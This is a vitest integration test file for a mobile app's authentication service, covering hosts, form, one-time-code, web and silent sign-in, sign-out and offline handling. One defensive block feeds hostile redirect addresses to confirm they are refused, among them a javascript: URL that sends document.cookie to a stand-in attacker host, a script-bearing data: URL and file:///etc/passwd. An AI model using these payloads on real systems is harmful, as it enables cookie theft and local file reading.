// The sign-in layer against the stand-in server, over real HTTP through the node transport.
import { startStandIn, type StandIn } from "kelvo_stand_in";
import type { HttpRequestOptions, HttpResponse, HttpTransport, NetworkKind } from "platform";
import { MemoryBiometrics, MemoryDeviceInfo, MemoryNetworkStatus, MemoryPackageInfo, MemorySecureKeyValueStore } from "platform/memory";
import { NodeHttpTransport } from "platform/node";
import { ScriptedRootNavigator, ScriptedWebSignInView } from "platform/testing";
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from "vitest";
import { kAuthStepWebViewRoute, kRememberMeDialog } from "../constants";
import { AppState } from "../models/app_state";
import type { AppServiceHosts } from "../models/app_service_hosts";
import type { KelvoAuthState } from "../models/kelvo_auth_state";
import { SplashScreen } from "../models/splash_screen";
import { AuthStepWebController } from "./auth_step_web_controller";
import { answerSignInQuestionsWithNavigator } from "./navigator_questions";
import { AuthenticationService } from "./authentication_service";
import type { AuthStepWebViewArgument } from "./kv_auth_state";

class RecordingTransport implements HttpTransport {
  readonly requests: HttpRequestOptions[] = [];
  /** Changes an answer on its way back, as a hostile server would have sent it. */
  edit: ((request: HttpRequestOptions, answer: HttpResponse) => HttpResponse) | null = null;
  private readonly inner = new NodeHttpTransport();
  async request(options: HttpRequestOptions): Promise<HttpResponse> {
    this.requests.push(options);
    const answer = await this.inner.request(options);
    return this.edit ? this.edit(options, answer) : answer;
  }
  paths(): string[] {
    return this.requests.map((r) => `${r.method} ${new URL(r.url).pathname}`);
  }
}

let standIn: StandIn;
beforeAll(async () => {
  standIn = await startStandIn({ port: 0, db: ":memory:", testHooks: true, secondService: true });
});
afterAll(async () => {
  await standIn.close();
});

async function until(check: () => boolean, what: string): Promise<void> {
  for (let i = 0; i < 400; i++) {
    if (check()) return;
    await new Promise((r) => setTimeout(r, 5));
  }
  throw new Error(`Timed out waiting for ${what}`);
}

interface Harness {
  service: AuthenticationService;
  nav: ScriptedRootNavigator;
  http: RecordingTransport;
  store: MemorySecureKeyValueStore;
  network: MemoryNetworkStatus;
  biometrics: MemoryBiometrics;
  signedIn: number;
  state(): KelvoAuthState;
}

const services: AuthenticationService[] = [];
afterEach(() => {
  services.splice(0);
});

/** A started service; `hosts` pre-stores a selected source, `remember` answers the stay-signed-in dialog. */
async function start(
  options: { hosts?: string[]; store?: Record<string, string>; network?: NetworkKind; remember?: boolean; locales?: string[]; offlineAccount?: boolean } = {},
): Promise<Harness> {
  const http = new RecordingTransport();
  const nav = new ScriptedRootNavigator();
  nav.onDialog(kRememberMeDialog, () => options.remember ?? false);
  await nav.pushNamedAndRemoveAll({ route: "/login" });
  const items: Record<string, string> = { ...(options.store ?? {}) };
  if (options.hosts) items["__appServiceHosts__"] = JSON.stringify({ selectedHost: options.hosts[0], hosts: options.hosts });
  const store = new MemorySecureKeyValueStore(items);
  const network = new MemoryNetworkStatus(options.network ?? "wifi");
  const biometrics = new MemoryBiometrics();
  const service = new AuthenticationService({
    http,
    secureStore: store,
    networkMonitor: network,
    biometrics,
    packageInfo: new MemoryPackageInfo(),
    deviceInfo: new MemoryDeviceInfo({ locales: options.locales ?? ["nb-NO"] }),
  });
  answerSignInQuestionsWithNavigator(service.signInQuestions, nav);
  const h: Harness = { service, nav, http, store, network, biometrics, signedIn: 0, state: () => service.kvAuthState.currentAuthState! };
  if (options.offlineAccount !== undefined) service.hasOfflineAccount = async () => options.offlineAccount!;
  // What the sign-in screen does: hand its callback to the service.
  service.onAuthenticated = async () => {
    h.signedIn++;
  };
  services.push(service);
  await service.initalized.future;
  return h;
}

/** Fills the current step's inputs and presses its primary button. */
async function submit(h: Harness, values: Record<string, unknown>): Promise<void> {
  const state = h.state();
  for (const p of state.parameters) if (p.name !== null && p.name in values) p.value = values[p.name];
  await h.service.kvAuthState.authStepActionCallback(state.primaryButton!);
}

const savedForm = (h: Harness) => h.store.items.get("__authSavedForm__") ?? null;

describe("sources and app services", () => {
  it("first start without sources asks for one and sends nothing", async () => {
    const h = await start();
    expect(h.state().messages).toEqual(["Add app services source first"]);
    expect(h.http.requests).toEqual([]);
    expect(h.service.appServiceHosts?.hosts).toEqual([]);
  });

  it("adding the first host selects it, switches to its default service and shows its first step", async () => {
    const h = await start();
    const hosts = (await h.service.appServiceHandler!.appServiceHostsCallback(standIn.url, "add")) as AppServiceHosts;
    expect([hosts.hosts, hosts.selectedHost]).toEqual([[standIn.url], standIn.url]);
    expect(h.service.appServiceUri).toBe(standIn.url);
    expect(h.service.cookieJar.uri).toBe(standIn.url);
    expect(h.http.paths().slice(0, 2)).toEqual(["GET /appservices", "GET /login"]);
    expect(h.state().parameters.map((p) => p.name)).toEqual(["username", "password", "remember"]);
    expect(h.state().appServices?.services.map((s) => s.isDefault)).toEqual([true, false]);
    expect(JSON.parse(h.store.items.get("__appServiceHosts__")!)).toEqual({ selectedHost: standIn.url, hosts: [standIn.url] });
    expect(JSON.parse(h.store.items.get("__appServices__")!).default_service).toBe("Kelvo Demo");
  });

  it("a second host does not change the selection; deleting the selected one asks for a source again", async () => {
    const h = await start({ hosts: [standIn.url] });
    const handler = h.service.appServiceHandler!;
    await handler.appServiceHostsCallback("https://other.example", "add");
    expect(h.service.appServiceHosts?.selectedHost).toBe(standIn.url);
    await handler.appServiceHostsCallback(standIn.url, "delete");
    expect(h.state().messages).toEqual(["Add app services source first"]);
    expect(JSON.parse(h.store.items.get("__appServiceHosts__")!)).toEqual({ selectedHost: "", hosts: ["https://other.example"] });
    expect(h.store.items.has("__appServices__")).toBe(false);
  });

  it.each([
    ["no URL", "kelvo.example.com", "Failed to get AppService from host: kelvo.example.com"],
    ["unreachable", "http://127.0.0.1:9", "Failed to connect to http://127.0.0.1:9."],
  ])("a stored selection of a source that is %s still completes the start-up with its error", async (_, host, message) => {
    const h = await start({ hosts: [host] });
    expect([h.state().hasError, h.state().exceptionMessage]).toEqual([true, message]);
    expect(h.service.appServiceHosts?.selectedHost).toBe(host);
    // Another source can be chosen from there.
    await h.service.appServiceHandler!.appServiceHostsCallback(standIn.url, "add");
    await h.service.appServiceHandler!.appServiceHostsCallback(standIn.url, "setDefault");
    expect(h.state().parameters.map((p) => p.name)).toContain("username");
  });

  it("refuses a plain-http host that is not loopback, naming it, and sends nothing to it", async () => {
    const h = await start();
    await h.service.appServiceHandler!.appServiceHostsCallback("http://kelvo.example", "add");
    expect(h.state().hasError).toBe(true);
    expect(h.state().exceptionMessage).toContain("http://kelvo.example");
    expect(h.http.requests).toEqual([]);
  });

  it("choosing another service starts a cookie-less session with it; choosing the default only refreshes", async () => {
    const h = await start({ hosts: [standIn.url] });
    await submit(h, { username: "demo", password: "demo" });
    expect(h.service.isAuthenticated).toBe(true);
    const handler = h.service.appServiceHandler!;
    const jar = h.service.cookieJar;
    await handler.appServiceActionCallback("Kelvo Demo");
    expect(h.service.cookieJar).toBe(jar);
    const directory = await handler.appServiceActionCallback("Kelvo Test");
    expect(directory?.defaultServiceKey).toBe("Kelvo Test");
    expect(h.service.cookieJar.uri).toBe(standIn.secondUrl);
    expect(h.service.isAuthenticated).toBe(false);
    expect(h.state().parameters.map((p) => p.name)).toContain("username");
  });
});

describe("form sign-in", () => {
  it.each([
    [true, true],
    [false, false],
  ])("remember-me %s: signs in, loads the user session, saved form kept: %s", async (remember, saved) => {
    const h = await start({ hosts: [standIn.url], remember });
    await submit(h, { username: "  demo ", password: "demo", remember: remember });
    expect(h.signedIn).toBe(1);
    expect(h.service.userSession?.name).toBe("Demo Bruker");
    expect(JSON.parse(h.store.items.get("__userSession__")!).login).toBe("demo");
    expect(h.service.appState).toBe("online");
    expect(h.nav.events.filter((e) => e.kind === "dialog")).toHaveLength(1);
    if (saved) expect(JSON.parse(savedForm(h)!)).toMatchObject({ username: "demo", password: "demo", login: "" });
    else expect(savedForm(h)).toBeNull();
  });

  it("the one-time-code step follows the password for users who have one", async () => {
    const h = await start({ hosts: [standIn.url] });
    await submit(h, { username: "kari", password: "kari123" });
    expect(h.state().parameters.map((p) => [p.name, p.autoComplete])).toEqual([["SMS_token", "off"]]);
    expect(h.signedIn).toBe(0);
    await submit(h, { SMS_token: "246810" });
    expect(h.signedIn).toBe(1);
    expect(h.service.userSession?.login).toBe("kari");
  });

  it("a wrong password shows the server's text in the next step and deletes the saved form", async () => {
    const h = await start({ hosts: [standIn.url] });
    h.store.items.set("__authSavedForm__", JSON.stringify({ username: "demo", password: "old" }));
    await submit(h, { username: "demo", password: "wrong" });
    expect(h.state().errorMessages).toEqual(["Wrong user name or password."]);
    expect(h.state().parameters.length).toBeGreaterThan(0);
    expect(savedForm(h)).toBeNull();
    expect(h.signedIn).toBe(0);
  });

  it("an action URL is fetched and its step shown; a /logout action URL does not bring back cookies", async () => {
    const h = await start({ hosts: [standIn.url] });
    const forgot = h.state().alternatives.find((a) => a.actionUrl === "/login/forgot")!;
    await h.service.kvAuthState.authStepActionCallback(forgot);
    expect(h.state().messages).toContain("Contact your administrator to have your password reset.");
    await submit(h, { username: "kari", password: "kari123" });
    await h.service.kvAuthState.authStepActionCallback(h.state().logoutButton!);
    expect(h.http.paths()).toContain("GET /logout");
    expect(h.state().parameters.map((p) => p.name)).toContain("username");
  });
});

describe("silent sign-in", () => {
  it("a saved form the server accepts skips the sign-in screen", async () => {
    const h = await start({ hosts: [standIn.url], store: { __authSavedForm__: JSON.stringify({ username: "demo", password: "demo", login: "" }) } });
    await until(() => h.signedIn === 1, "the silent sign-in");
    expect(h.service.isAuthenticated).toBe(true);
    expect(h.service.userSession?.name).toBe("Demo Bruker");
    // The data client's renewal after the server ended the session.
    await fetch(`${standIn.url}/__test/expire-session`, { method: "POST", headers: { "content-type": "application/json" }, body: JSON.stringify({ login: "demo" }) });
    const before = h.service.cookieJar.getCookieString();
    expect(await h.service.reAuthenticate()).toBe(true);
    expect(h.service.cookieJar.getCookieString()).not.toBe(before);
    expect(h.nav.events.filter((e) => e.kind === "dialog")).toEqual([]);
  });

  it("a refused saved form fails at once and navigates nowhere; signing in from inside the app keeps the app's screens", async () => {
    const h = await start({ hosts: [standIn.url], store: { __authSavedForm__: JSON.stringify({ username: "demo", password: "stale" }) } });
    expect(h.signedIn).toBe(0);
    h.store.items.set("__authSavedForm__", JSON.stringify({ username: "demo", password: "stale" }));
    h.service.appState = AppState.offline;
    expect(await h.service.reAuthenticate()).toBe(false);
    expect(savedForm(h)).toBeNull();
    expect(h.nav.stack.map((e) => e.route)).toEqual(["/login"]);

    const signIn = h.service.kvAuthState.signInInPlace();
    await until(() => (h.state()?.parameters.length ?? 0) > 0, "the first step");
    await submit(h, { username: "demo", password: "demo" });
    expect(await signIn).toBe(true);
    // No hand-over: the app's screens and its offline state stay, only the session is new.
    expect(h.signedIn).toBe(0);
    expect(h.service.appState).toBe(AppState.offline);
    expect(h.service.isAuthenticated).toBe(true);
    expect(h.service.renewals.signedIn).toBe(true);
  });

  it("signing in again as another user than the one whose work is open is refused, and that session ended", async () => {
    const h = await start({ hosts: [standIn.url] });
    await submit(h, { username: "demo", password: "demo" });
    await fetch(`${standIn.url}/__test/expire-session`, { method: "POST", headers: { "content-type": "application/json" }, body: JSON.stringify({ login: "demo" }) });
    const signIn = h.service.kvAuthState.signInInPlace();
    await until(() => (h.state()?.parameters.length ?? 0) > 0, "the first step");
    expect(h.state().appServices).toBeNull();
    await submit(h, { username: "ola", password: "ola123" });
    expect(h.state().exceptionMessage).toBe("Signed in as ola, but the work on this device is demo's. Sign in as demo to go on.");
    expect([h.service.isAuthenticated, h.service.userSession?.login, JSON.parse(h.store.items.get("__userSession__")!).login]).toEqual([false, "demo", "demo"]);
    expect(h.http.paths().at(-1)).toBe("GET /logout");
    h.service.kvAuthState.cancelSignInInPlace();
    expect(await signIn).toBe(false);
    expect(h.signedIn).toBe(1);
  });

  it("a two-step sign-in saves the password step's form, never the code; the next start asks for the code alone", async () => {
    const h = await start({ hosts: [standIn.url], remember: true });
    await submit(h, { username: "kari", password: "kari123" });
    await submit(h, { SMS_token: "246810" });
    expect(h.signedIn).toBe(1);
    expect(JSON.parse(savedForm(h)!)).toMatchObject({ username: "kari", password: "kari123", login: "" });
    expect([...h.store.items.values()].some((v) => v.includes("246810"))).toBe(false);

    const next = await start({ hosts: [standIn.url], store: Object.fromEntries(h.store.items), remember: true });
    expect(next.state().parameters.map((p) => p.name)).toEqual(["SMS_token"]);
    await submit(next, { SMS_token: "246810" });
    expect(next.signedIn).toBe(1);
    // Asked once, on the first sign-in only.
    expect(next.nav.events.filter((e) => e.kind === "dialog")).toEqual([]);
    expect(savedForm(next)).toBe(savedForm(h));
  });

  it.each([
    [false, null],
    [true, "Work offline"],
  ])("with the server unreachable the silent sign-in fails and the connection error is shown (an account on the device: %s)", async (offlineAccount, button) => {
    const saved = JSON.stringify({ username: "demo", password: "demo" });
    const h = await start({ hosts: ["http://127.0.0.1:1"], store: { __authSavedForm__: saved }, offlineAccount });
    expect(h.state().hasError).toBe(true);
    expect(h.state().exceptionMessage).toBe("Failed to connect to http://127.0.0.1:1.");
    expect(h.service.initalized.isCompleted).toBe(true);
    expect(h.signedIn).toBe(0);
    expect(savedForm(h)).toBe(saved);
    expect(h.state().extraContent?.button.text ?? null).toBe(button);
    if (!button) return;
    await h.state().extraContent!.button.onPressed();
    expect([h.signedIn, h.service.appState]).toEqual([1, AppState.offline]);
  });
});

describe("web sign-in step", () => {
  it("follows the identity provider's redirect and returns the service's cookies, which are saved", async () => {
    const h = await start({ hosts: [standIn.url], remember: true });
    let view: ScriptedWebSignInView | null = null;
    h.nav.onRoute(kAuthStepWebViewRoute, async (argument) => {
      const { location, cookieJar } = argument as AuthStepWebViewArgument;
      view = new ScriptedWebSignInView(h.http, async (page, v) => {
        if (page.form && new URL(page.url).pathname === "/idp/authorize") {
          await v.submitForm(page.form.action, { ...page.form.fields, username: "demo", password: "demo" });
        }
      });
      const controller = new AuthStepWebController({ location, cookieJar, view, storage: h.service.storage });
      await controller.start();
      return controller.result;
    });
    const external = h.state().alternatives.find((a) => a.name === "ExternalLogin")!;
    await h.service.kvAuthState.authStepActionCallback(external);
    expect(h.signedIn).toBe(1);
    expect(h.service.isAuthenticated).toBe(true);
    expect(view!.visited.some((u) => new URL(u).hostname !== new URL(standIn.url).hostname)).toBe(true);
    expect(view!.closeCalls).toBe(1);
    const saved = JSON.parse(savedForm(h)!);
    expect(typeof saved).toBe("string");
    expect(saved).toContain("KelvoWebAuth=");
    expect(JSON.parse(h.store.items.get("webViewCookies")!)).toBeInstanceOf(Array);
    // No stay-signed-in question after a web step.
    expect(h.nav.events.filter((e) => e.kind === "dialog")).toEqual([]);
    // The saved cookie text signs in silently.
    expect(await h.service.kvAuthState.reAuthenticate()).toBe(true);
  });
});

describe("a web step's address", () => {
  it.each([
    ["javascript:", "javascript:fetch('https://evil.test/'+document.cookie)", "The sign-in step is no web page: its address is a javascript: address."],
    ["data:", "data:text/html,<script>alert(1)</script>", "The sign-in step is no web page: its address is a data: address."],
    ["file:", "file:///data/data/no.orvel.images/shared_prefs/x.xml", "The sign-in step is no web page: its address is a file: address."],
    ["plain http to another machine", "http://idp.example/authorize", "Refused to connect to http://idp.example: the server must be reached over https."],
    ["no address at all", "http://[", "Invalid address: http://["],
  ])("%s is refused with a clear text and never opened", async (_, location, text) => {
    const h = await start({ hosts: [standIn.url] });
    h.http.edit = (request, answer) =>
      request.method === "POST" && new URL(request.url).pathname === "/login" && answer.headers["location"] !== undefined
        ? { ...answer, headers: { ...answer.headers, location } }
        : answer;
    const opened: unknown[] = [];
    h.nav.onRoute(kAuthStepWebViewRoute, async (argument) => void opened.push(argument));
    await h.service.kvAuthState.authStepActionCallback(h.state().alternatives.find((a) => a.name === "ExternalLogin")!);
    expect(opened).toEqual([]);
    expect(h.state().errorMessages).toEqual([text]);
    expect(h.signedIn).toBe(0);
  });

  it.each(["javascript:alert(1)", "data:text/html,x", "file:///etc/passwd"])("%s given to the step's page ends it without loading anything", async (location) => {
    const h = await start({ hosts: [standIn.url] });
    const view = new ScriptedWebSignInView(h.http, async () => undefined);
    const controller = new AuthStepWebController({ location, cookieJar: h.service.cookieJar, view, storage: h.service.storage });
    await controller.start();
    expect(await controller.result).toBeNull();
    expect(view.visited).toEqual([]);
  });
});

describe("session checks and sign-out", () => {
  it('a cookie check answered {"success": false} drops the cookies and the saved form', async () => {
    const h = await start({ hosts: [standIn.url], remember: true });
    await submit(h, { username: "demo", password: "demo" });
    expect(savedForm(h)).not.toBeNull();
    await fetch(`${standIn.url}/__test/expire-session`, { method: "POST", headers: { "content-type": "application/json" }, body: JSON.stringify({ login: "demo" }) });
    h.service.onAuthenticated = null;
    await h.service.kvAuthState.refreshLoginState();
    expect(h.http.paths().slice(-2)).toEqual(["GET /login", "POST /login"]);
    expect(h.service.cookieJar.cookies).toEqual([]);
    expect(savedForm(h)).toBeNull();
    expect(h.state().authenticated).toBe(false);
  });

  it("sign-out online ends the server session, empties the store and starts over at the sign-in route", async () => {
    const h = await start({ hosts: [standIn.url], remember: true });
    await submit(h, { username: "demo", password: "demo" });
    await h.service.logout();
    const logout = h.http.requests.find((r) => r.url.endsWith("/logout"))!;
    expect(logout.headers?.Cookie).toContain("KelvoWebAuth=");
    expect(h.service.isAuthenticated).toBe(false);
    expect([h.service.userSession, h.service.onAuthenticated]).toEqual([null, null]);
    expect(savedForm(h)).toBeNull();
    expect(h.store.items.has("__userSession__")).toBe(false);
    expect(h.nav.events.filter((e) => e.kind === "pushNamedAndRemoveAll").at(-1)).toMatchObject({ route: "/login" });
    expect(h.service.initalized.isCompleted).toBe(true);
    expect(h.state().parameters.map((p) => p.name)).toContain("username");
  });

  it("a sign-in screen that renders before the sign-out's navigation ends keeps its hand-over; the sources stay", async () => {
    const h = await start({ hosts: [standIn.url], remember: true });
    await submit(h, { username: "demo", password: "demo" });
    const signedOut = vi.fn(async () => {
      // The app's screens are gone by now.
      expect(h.nav.events.filter((e) => e.kind === "pushNamedAndRemoveAll").at(-1)).toMatchObject({ route: "/login" });
    });
    h.service.onSignedOut = signedOut;
    const push = h.nav.pushNamedAndRemoveAll.bind(h.nav);
    let handOvers = 0;
    const handOver = async () => void handOvers++;
    const played = new SplashScreen();
    played.finish();
    h.nav.pushNamedAndRemoveAll = async (options) => {
      // What the sign-in screen does as it renders: tell the service it is up, with its callback.
      h.service.signInScreenShown(handOver, played);
      return push(options);
    };
    await h.service.logout();
    expect(signedOut).toHaveBeenCalledOnce();
    await submit(h, { username: "demo", password: "demo" });
    expect(handOvers).toBe(1);
    // A restart finds the source the sign-out left.
    expect(JSON.parse(h.store.items.get("__appServiceHosts__")!)).toEqual({ selectedHost: standIn.url, hosts: [standIn.url] });
  });

  it("a restart with a stored directory but no selected source selects the directory's service and shows its first step", async () => {
    const h = await start({ hosts: [standIn.url] });
    // The selected source is deleted; the directory the session came from is still known and kept by the sign-out.
    await h.service.appServiceHandler!.appServiceHostsCallback(standIn.url, "delete");
    expect(h.service.appServiceHosts?.selectedHost).toBe("");
    await h.service.logout();
    expect(h.service.initalized.isCompleted).toBe(true);
    expect(h.service.appServiceHosts?.selectedHost).toBe(standIn.url);
    expect(h.state().parameters.map((p) => p.name)).toContain("username");
  });

  it("sign-out offline sends nothing but still empties the jar and the store", async () => {
    const h = await start({ hosts: [standIn.url], remember: true });
    await submit(h, { username: "demo", password: "demo" });
    h.service.appState = "offline";
    h.network.kind = "none";
    await h.service.logout();
    expect(h.http.paths()).not.toContain("GET /logout");
    expect(h.service.cookieJar.cookies).toEqual([]);
    // Only the sources and the directory (fetched again by the restart) are stored.
    expect([...h.store.items.keys()].sort()).toEqual(["__appServiceHosts__", "__appServices__"]);
    expect(h.state().exceptionMessage).toBe("No internet connection detected.");
  });
});

describe("network status", () => {
  it("no network at start shows the offline state; the network coming back signs in exactly once", async () => {
    const h = await start({ hosts: [standIn.url], network: "none" });
    const state = h.state();
    expect([state.hasError, state.enableRefresh, state.exceptionMessage]).toEqual([true, false, "No internet connection detected."]);
    expect(state.extraContent?.button.text).toBe("Go offline");
    expect(h.http.paths().filter((p) => p === "GET /login")).toEqual([]);
    const autoLogin = vi.spyOn(h.service, "autoLogin");
    h.network.setKind("wifi");
    h.network.setKind("wifi");
    await until(() => h.state().parameters.length > 0, "the first step");
    h.network.setKind("mobile");
    await until(() => autoLogin.mock.calls.length === 2, "the second sign-in");
    expect(autoLogin).toHaveBeenCalledTimes(2);
    expect(h.service.connectivityResult).toBe("mobile");
  });

  it.each([
    ["signed in", false],
    ["signed in, session lapsed meanwhile", true],
  ])("after the hand-over (%s) a network change renews the session in place", async (_name, lapsed) => {
    const h = await start({ hosts: [standIn.url], remember: true });
    await submit(h, { username: "demo", password: "demo" });
    expect(h.signedIn).toBe(1);
    h.service.appState = "offline";
    const events = h.nav.events.length;
    if (lapsed) await fetch(`${standIn.url}/__test/expire-session`, { method: "POST", headers: { "content-type": "application/json" }, body: JSON.stringify({ login: "demo" }) });
    const sessionChecks = () => h.http.paths().filter((p) => p === "GET /api/system/usersession/").length;
    const before = sessionChecks();
    h.network.setKind("none");
    // What the network listener runs for the change back, waited for to its end.
    await h.service._updateConnectionStatus("mobile");
    expect(sessionChecks()).toBeGreaterThan(before);
    // No second hand-over, no change of the app's mode, nothing pushed, replaced or popped.
    expect([h.signedIn, h.service.appState, h.nav.events.slice(events)]).toEqual([1, "offline", []]);
    expect(h.service.isAuthenticated).toBe(true);
    if (lapsed) expect(h.http.paths().filter((p) => p === "POST /login").length).toBeGreaterThan(1);
  });

  it('"Go offline" works offline after a biometric check, and not when the check fails', async () => {
    const h = await start({ hosts: [standIn.url], network: "none" });
    const button = h.state().extraContent!.button;
    h.biometrics.confirm = false;
    await button.onPressed();
    expect([h.service.appState, h.signedIn]).toEqual(["offline", 0]);
    h.biometrics.confirm = true;
    await button.onPressed();
    expect(h.signedIn).toBe(1);
    expect(h.biometrics.prompts[0]).toMatchObject({ reason: "Please authenticate to access Orvel data", biometricsOnly: true, sensitiveTransaction: true });
    h.biometrics.isAvailable = false;
    await button.onPressed();
    expect(h.signedIn).toBe(2);
  });
});

describe("start-up details", () => {
  it.each([
    [["de-DD"], undefined, "DE"],
    [["es-419", "nb-NO"], undefined, "NO"],
    [["xx"], undefined, "NO"],
    [["de-DE"], "SE", "SE"],
  ])("locales %j with stored country %s give %s", async (locales, stored, expected) => {
    const h = await start({ locales, store: stored ? { isoCountryCode: stored } : {} });
    expect(h.service.countryCode.code).toBe(expected);
  });

  it("an unreadable stored user session is deleted and start-up continues", async () => {
    const http = new RecordingTransport();
    const store = new MemorySecureKeyValueStore({ __userSession__: "{not json" });
    const nav = new ScriptedRootNavigator();
    const service = new AuthenticationService({
      http,
      secureStore: store,
      networkMonitor: new MemoryNetworkStatus("wifi"),
      biometrics: new MemoryBiometrics(),
      packageInfo: new MemoryPackageInfo(),
    });
    answerSignInQuestionsWithNavigator(service.signInQuestions, nav);
    await service.initalized.future;
    expect(store.items.has("__userSession__")).toBe(false);
    expect(service.userSession).toBeNull();
  });
});
